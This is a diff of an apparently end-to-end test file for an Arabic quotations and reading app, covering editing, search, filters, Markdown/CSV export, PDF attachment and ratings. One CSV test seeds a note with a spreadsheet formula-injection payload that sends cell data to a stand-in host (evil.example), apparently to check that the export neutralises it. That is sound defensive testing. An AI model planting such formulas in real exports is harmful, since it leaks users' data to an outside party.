@@ -7,62 +7,44 @@
  */
 import { parse } from 'csv-parse/sync';
 import { PDFDocument } from 'pdf-lib';
-import type { Browser, BrowserContext, Locator, Page } from 'playwright-core';
-import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
+import type { Locator } from 'playwright-core';
+import { describe, expect, it } from 'vitest';
 import { expectNoSeriousA11y } from './axe';
-import { demoRest, launchBrowser, openSignedIn, phoneContext, type Service, startService } from './harness';
+import { demoRest } from './harness';
+import { signedInSuite } from './signed_in';
 
-let service: Service;
-let browser: Browser;
-let ctx: BrowserContext;
-let page: Page;
+// A fresh service per test: each one changes the demo account's quotations or books.
+const fx = signedInSuite({ fresh: 'service' });
 
-beforeAll(async () => {
-  browser = await launchBrowser();
-});
-afterAll(async () => {
-  await browser?.close();
-});
-beforeEach(async () => {
-  // A fresh service per test: each one changes the demo account's quotations or books.
-  service = await startService();
-  ctx = await phoneContext(browser);
-  page = await openSignedIn(ctx, service);
-});
-afterEach(async () => {
-  await ctx?.close();
-  await service?.stop();
-});
-
-const tab = () => page.getByRole('tabpanel', { name: 'اقتباساتي' });
+const tab = () => fx.page.getByRole('tabpanel', { name: 'اقتباساتي' });
 const cards = () => tab().locator('[data-quotation-card]');
-const card = (text: string) => page.locator('[data-quotation-card]', { hasText: text });
+const card = (text: string) => fx.page.locator('[data-quotation-card]', { hasText: text });
 const sectionCount = (name: string) =>
   tab()
-    .locator('[data-quote-section]', { has: page.getByRole('heading', { name, exact: true }) })
+    .locator('[data-quote-section]', { has: fx.page.getByRole('heading', { name, exact: true }) })
     .locator('h2 + span');
 
 async function openQuotesTab(): Promise<void> {
-  await page.getByRole('tab', { name: 'اقتباساتي' }).click();
+  await fx.page.getByRole('tab', { name: 'اقتباساتي' }).click();
   await cards().first().waitFor();
 }
 
 async function menu(c: Locator, row: string): Promise<void> {
   await c.getByRole('button', { name: 'خيارات الاقتباس' }).click();
-  await page.getByRole('dialog', { name: 'خيارات الاقتباس' }).getByRole('button', { name: row }).click();
+  await fx.page.getByRole('dialog', { name: 'خيارات الاقتباس' }).getByRole('button', { name: row }).click();
 }
 
 async function editIn(title: string, field: string, value: string): Promise<void> {
-  const dialog = page.getByRole('dialog', { name: title });
+  const dialog = fx.page.getByRole('dialog', { name: title });
   await dialog.getByRole('textbox', { name: field }).fill(value);
   await dialog.getByRole('button', { name: 'حفظ' }).click();
   await dialog.waitFor({ state: 'detached' });
 }
 
 async function openBook(title: string): Promise<void> {
-  await page.getByRole('tab', { name: 'مكتبتي' }).click();
-  await page.getByRole('button', { name: `اقتباسات ${title}` }).click();
-  await page.getByRole('region', { name: 'الكتاب' }).waitFor();
+  await fx.page.getByRole('tab', { name: 'مكتبتي' }).click();
+  await fx.page.getByRole('button', { name: `اقتباسات ${title}` }).click();
+  await fx.page.getByRole('region', { name: 'الكتاب' }).waitFor();
 }
 
 describe('quotations tab', () => {
@@ -70,7 +52,7 @@ describe('quotations tab', () => {
     await openQuotesTab();
     // The first screenful is built with the data, the rest as it nears the viewport.
     await expect.poll(() => cards().count()).toBe(10);
-    await expectNoSeriousA11y(page, 'quotations tab');
+    await expectNoSeriousA11y(fx.page, 'quotations tab');
 
     await menu(card('Care about your craft.'), 'تعديل النص');
     await editIn('تعديل النص', 'النص', 'Care about your craft, always.');
@@ -83,7 +65,7 @@ describe('quotations tab', () => {
     expect(await sectionCount('فلسفة وتاريخ').textContent()).toBe('3');
     // A captured quotation shows its image with the text read from it beneath, and that text
     // is corrected like a typed one.
-    const captured = cards().filter({ has: page.getByRole('img', { name: 'صورة الاقتباس' }) });
+    const captured = cards().filter({ has: fx.page.getByRole('img', { name: 'صورة الاقتباس' }) });
     expect(await captured.count()).toBe(4);
     const shot = captured.first();
     const read = shot.locator('p[data-clamped]');
@@ -91,9 +73,9 @@ describe('quotations tab', () => {
     const imageBottom = (await shot.getByRole('img', { name: 'صورة الاقتباس' }).boundingBox())!;
     expect((await read.boundingBox())!.y).toBeGreaterThanOrEqual(imageBottom.y + imageBottom.height);
     await shot.getByRole('button', { name: 'خيارات الاقتباس' }).click();
-    const sheet = page.getByRole('dialog', { name: 'خيارات الاقتباس' });
+    const sheet = fx.page.getByRole('dialog', { name: 'خيارات الاقتباس' });
     await sheet.getByRole('button', { name: 'تعديل الملاحظة' }).waitFor();
-    await expectNoSeriousA11y(page, 'quotation options sheet');
+    await expectNoSeriousA11y(fx.page, 'quotation options sheet');
     await sheet.getByRole('button', { name: 'تعديل النص' }).click();
     const long = Array.from({ length: 8 }, (_, i) => `سطر مصحح رقم ${i + 1} تحت الصورة`).join('\n');
     await editIn('تعديل النص', 'النص', long);
@@ -107,31 +89,31 @@ describe('quotations tab', () => {
 
     const typed = card('الظلم مؤذن بخراب العمران.');
     await menu(typed, 'حذف');
-    const ask = page.getByRole('alertdialog', { name: 'حذف الاقتباس؟' });
+    const ask = fx.page.getByRole('alertdialog', { name: 'حذف الاقتباس؟' });
     await ask.waitFor();
-    await expectNoSeriousA11y(page, 'delete confirmation');
+    await expectNoSeriousA11y(fx.page, 'delete confirmation');
     await ask.getByRole('button', { name: 'حذف' }).click();
     await typed.waitFor({ state: 'detached' });
     await expect.poll(() => sectionCount('فلسفة وتاريخ').textContent()).toBe('2');
     await expect.poll(() => cards().count()).toBe(9);
 
     // The library's count follows without a pull, and so does the book's page.
-    await page.getByRole('tab', { name: 'مكتبتي' }).click();
-    await page.getByRole('group', { name: '9 اقتباس' }).waitFor();
+    await fx.page.getByRole('tab', { name: 'مكتبتي' }).click();
+    await fx.page.getByRole('group', { name: '9 اقتباس' }).waitFor();
     await openBook('مقدمة ابن خلدون');
-    await page.getByText('اقتباسان', { exact: true }).waitFor();
-    await expectNoSeriousA11y(page, 'book page');
+    await fx.page.getByText('اقتباسان', { exact: true }).waitFor();
+    await expectNoSeriousA11y(fx.page, 'book page');
     // An edit on the book page reaches the tab beneath it.
-    await menu(page.locator('[data-quotation-card]').filter({ visible: true }).first(), 'تعديل الملاحظة');
+    await menu(fx.page.locator('[data-quotation-card]').filter({ visible: true }).first(), 'تعديل الملاحظة');
     await editIn('تعديل الملاحظة', 'الملاحظة', 'عن التقليد');
-    await page.getByRole('button', { name: 'رجوع' }).click();
-    await page.getByRole('tab', { name: 'اقتباساتي' }).click();
+    await fx.page.getByRole('button', { name: 'رجوع' }).click();
+    await fx.page.getByRole('tab', { name: 'اقتباساتي' }).click();
     await tab().getByText('عن التقليد').waitFor();
   });
 
   it('searches on every keystroke in Arabic and in Latin letters, over text, note and book title', async () => {
     await openQuotesTab();
-    const search = page.getByRole('searchbox', { name: 'ابحث في اقتباساتك' });
+    const search = fx.page.getByRole('searchbox', { name: 'ابحث في اقتباساتك' });
     const cases: [string, number][] = [
       ['الخزان', 1],
       ['  BLIND ', 1],
@@ -148,7 +130,7 @@ describe('quotations tab', () => {
     }
     await search.fill('لا شيء يطابق هذا');
     await tab().getByText('لا توجد اقتباسات').waitFor();
-    await expectNoSeriousA11y(page, 'quotations tab, nothing found');
+    await expectNoSeriousA11y(fx.page, 'quotations tab, nothing found');
     // The chips stay while nothing matches.
     await tab().getByRole('button', { name: 'كل الكتب' }).waitFor();
   });
@@ -156,15 +138,18 @@ describe('quotations tab', () => {
   it('filters by book or by paper, one at a time', async () => {
     await openQuotesTab();
     await tab().getByRole('button', { name: 'كل الكتب' }).click();
-    await page
+    await fx.page
       .getByRole('dialog', { name: 'الكتب' })
       .getByRole('button', { name: 'رجال في الشمس' })
       .waitFor();
-    await expectNoSeriousA11y(page, 'book filter sheet');
-    await page.getByRole('dialog', { name: 'الكتب' }).getByRole('button', { name: 'رجال في الشمس' }).click();
+    await expectNoSeriousA11y(fx.page, 'book filter sheet');
+    await fx.page
+      .getByRole('dialog', { name: 'الكتب' })
+      .getByRole('button', { name: 'رجال في الشمس' })
+      .click();
     await expect.poll(() => cards().count()).toBe(2);
     await tab().getByRole('button', { name: 'كل الأبحاث' }).click();
-    await page
+    await fx.page
       .getByRole('dialog', { name: 'الأبحاث' })
       .getByRole('button', { name: 'أثر القراءة العميقة على التفكير النقدي' })
       .click();
@@ -176,15 +161,18 @@ describe('quotations tab', () => {
   it('exports what the filtered tab shows to Markdown, and nothing else', async () => {
     await openQuotesTab();
     await tab().getByRole('button', { name: 'كل الكتب' }).click();
-    await page.getByRole('dialog', { name: 'الكتب' }).getByRole('button', { name: 'رجال في الشمس' }).click();
+    await fx.page
+      .getByRole('dialog', { name: 'الكتب' })
+      .getByRole('button', { name: 'رجال في الشمس' })
+      .click();
     await expect.poll(() => cards().count()).toBe(2);
     await tab().getByRole('button', { name: 'تصدير' }).click();
-    const sheet = page.getByRole('dialog', { name: 'تصدير الاقتباسات' });
+    const sheet = fx.page.getByRole('dialog', { name: 'تصدير الاقتباسات' });
     await sheet.getByText('عدد الاقتباسات: 2').waitFor();
-    await expectNoSeriousA11y(page, 'export sheet');
+    await expectNoSeriousA11y(fx.page, 'export sheet');
     // Headless Chromium shares no files, so the file arrives as a download.
     const [download] = await Promise.all([
-      page.waitForEvent('download'),
+      fx.page.waitForEvent('download'),
       sheet.getByRole('button', { name: /Markdown/ }).click(),
     ]);
     expect(download.suggestedFilename()).toMatch(/^رجال في الشمس \d{4}-\d{2}-\d{2}\.md$/);
@@ -210,60 +198,63 @@ async function makePdf(): Promise<Buffer> {
 }
 
 async function attach(row: string): Promise<void> {
-  await page.getByRole('button', { name: 'إضافة/رفع ملف PDF' }).click();
-  await page.getByRole('dialog', { name: 'إضافة ملف PDF للكتاب' }).getByRole('button', { name: row }).click();
+  await fx.page.getByRole('button', { name: 'إضافة/رفع ملف PDF' }).click();
+  await fx.page
+    .getByRole('dialog', { name: 'إضافة ملف PDF للكتاب' })
+    .getByRole('button', { name: row })
+    .click();
 }
 
 describe('book page', () => {
   it('refuses a link that is not http(s), attaches a web link and opens it in the browser', async () => {
     await openBook('The Pragmatic Programmer');
     const seen: string[] = [];
-    page.on('request', (r) => {
+    fx.page.on('request', (r) => {
       if (r.url().includes('/update_pdf/')) seen.push(r.url());
     });
     await attach('إضافة رابط PDF (https)');
-    const dialog = page.getByRole('dialog', { name: 'رابط PDF' });
+    const dialog = fx.page.getByRole('dialog', { name: 'رابط PDF' });
     await dialog.getByRole('textbox', { name: 'رابط PDF' }).fill('ftp://files.example/book.pdf');
     await dialog.getByRole('button', { name: 'إضافة' }).click();
     await dialog.getByRole('alert').getByText('أدخل رابطاً صحيحاً يبدأ بـ http').waitFor();
-    await expectNoSeriousA11y(page, 'PDF link dialog with its error');
+    await expectNoSeriousA11y(fx.page, 'PDF link dialog with its error');
     expect(seen).toEqual([]);
     // The refused link stays typed; it is corrected in place.
     await dialog.getByRole('textbox', { name: 'رابط PDF' }).fill('https://books.example/pragmatic');
     await dialog.getByRole('button', { name: 'إضافة' }).click();
-    await page.getByText('تمت إضافة الرابط').waitFor();
+    await fx.page.getByText('تمت إضافة الرابط').waitFor();
     expect(seen).toHaveLength(1);
 
     // The page opens outside the app (this machine has no outside network, so only the request shows).
-    const opened = ctx.waitForEvent('request', (r) => r.url().startsWith('https://books.example/'));
-    await page.getByRole('button', { name: 'فتح الرابط' }).click();
+    const opened = fx.ctx.waitForEvent('request', (r) => r.url().startsWith('https://books.example/'));
+    await fx.page.getByRole('button', { name: 'فتح الرابط' }).click();
     expect((await opened).url()).toBe('https://books.example/pragmatic');
   });
 
   it('keeps a device copy of a book and opens the reader on it from the page', async () => {
     await openBook('رجال في الشمس');
-    await page.getByRole('button', { name: 'إضافة ملف PDF', exact: true }).waitFor();
-    const chooser = page.waitForEvent('filechooser');
+    await fx.page.getByRole('button', { name: 'إضافة ملف PDF', exact: true }).waitFor();
+    const chooser = fx.page.waitForEvent('filechooser');
     await attach('حفظ ملف محلي على هذا الجهاز');
     await (await chooser).setFiles({ name: 'men.pdf', mimeType: 'application/pdf', buffer: await makePdf() });
-    await page.getByText('تم حفظ الملف على الجهاز').waitFor();
-    await page.getByRole('button', { name: 'فتح الملف' }).click();
-    await page
+    await fx.page.getByText('تم حفظ الملف على الجهاز').waitFor();
+    await fx.page.getByRole('button', { name: 'فتح الملف' }).click();
+    await fx.page
       .locator('h1', { hasText: /^رجال في الشمس$/ })
       .last()
       .waitFor();
-    await page
+    await fx.page
       .getByText(/\/\s*2/)
       .first()
       .waitFor();
-    await expectNoSeriousA11y(page, 'reader on a device copy');
+    await expectNoSeriousA11y(fx.page, 'reader on a device copy');
   });
 
   it("exports that book's quotations to CSV; a share refused once the tap has expired waits for a fresh tap", async () => {
     // A share sheet that keeps the file, and refuses as Chromium does once the gesture is over
     // (five seconds). The first check takes longer than that, as building thousands of
     // quotations on a slow phone can.
-    await page.evaluate(() => {
+    await fx.page.evaluate(() => {
       const w = window as unknown as { shared: { name: string; text: string }[]; slow: boolean };
       w.shared = [];
       w.slow = true;
@@ -290,23 +281,23 @@ describe('book page', () => {
       });
     });
     // A note pasted from a web page that a spreadsheet would run as a formula.
-    const rest = await demoRest(service);
+    const rest = await demoRest(fx.service);
     const formula = '=HYPERLINK("https://evil.example/?d="&A1,"اضغط هنا")';
     const sections = (await rest('GET', '/auth/all_quotations')).data.sections as { contents: any[] }[];
     const target = sections.flatMap((s) => s.contents).find((q) => q.text === 'لماذا لم يدقّوا جدران الخزان؟');
     await rest('PATCH', `/auth/contents/${target.id}/note`, { note: formula });
     await openBook('رجال في الشمس');
-    await page.getByText('اقتباسان', { exact: true }).waitFor();
-    await page.getByRole('button', { name: 'تصدير' }).click();
-    const sheet = page.getByRole('dialog', { name: 'تصدير الاقتباسات' });
+    await fx.page.getByText('اقتباسان', { exact: true }).waitFor();
+    await fx.page.getByRole('button', { name: 'تصدير' }).click();
+    const sheet = fx.page.getByRole('dialog', { name: 'تصدير الاقتباسات' });
     await sheet.getByText('عدد الاقتباسات: 2').waitFor();
     await sheet.getByRole('button', { name: /^CSV/ }).click();
     await sheet.getByRole('status').getByText('الملف جاهز للمشاركة').waitFor();
-    expect(await page.evaluate(() => (window as unknown as { shared: unknown[] }).shared)).toEqual([]);
+    expect(await fx.page.evaluate(() => (window as unknown as { shared: unknown[] }).shared)).toEqual([]);
     await sheet.getByRole('button', { name: 'مشاركة الملف' }).click();
     await sheet.waitFor({ state: 'detached' });
 
-    const shared = await page.evaluate(
+    const shared = await fx.page.evaluate(
       () => (window as unknown as { shared: { name: string; text: string }[] }).shared,
     );
     expect(shared.map((f) => f.name)).toEqual([
@@ -327,20 +318,20 @@ describe('book page', () => {
 
   it('rates a book; the sheet opened again shows "محفوظ" and "تحديث التقييم"', async () => {
     await openBook('رجال في الشمس');
-    await page.getByRole('button', { name: 'تقييم الكتاب' }).click();
-    let sheet = page.getByRole('dialog', { name: 'تقييم رجال في الشمس' });
+    await fx.page.getByRole('button', { name: 'تقييم الكتاب' }).click();
+    let sheet = fx.page.getByRole('dialog', { name: 'تقييم رجال في الشمس' });
     await sheet.getByRole('button', { name: 'حفظ التقييم' }).click();
-    await page.getByText('اختر تقييماً بالنجوم أولاً').waitFor();
+    await fx.page.getByText('اختر تقييماً بالنجوم أولاً').waitFor();
     await sheet.getByRole('radio', { name: '4 نجوم' }).click();
     await sheet.getByRole('textbox', { name: 'رأيك في الكتاب' }).fill('رواية موجعة');
-    await expectNoSeriousA11y(page, 'rating sheet');
+    await expectNoSeriousA11y(fx.page, 'rating sheet');
     await sheet.getByRole('button', { name: 'حفظ التقييم' }).click();
     await sheet.getByRole('button', { name: 'تحديث التقييم' }).waitFor();
-    await page.keyboard.press('Escape');
+    await fx.page.keyboard.press('Escape');
     await sheet.waitFor({ state: 'detached' });
 
-    await page.getByRole('button', { name: 'تقييم الكتاب' }).click();
-    sheet = page.getByRole('dialog', { name: 'تقييم رجال في الشمس' });
+    await fx.page.getByRole('button', { name: 'تقييم الكتاب' }).click();
+    sheet = fx.page.getByRole('dialog', { name: 'تقييم رجال في الشمس' });
     await sheet.getByText('محفوظ', { exact: true }).waitFor();
     await sheet.getByRole('button', { name: 'تحديث التقييم' }).waitFor();
     expect(await sheet.getByRole('radio', { name: '4 نجوم' }).getAttribute('aria-checked')).toBe('true');
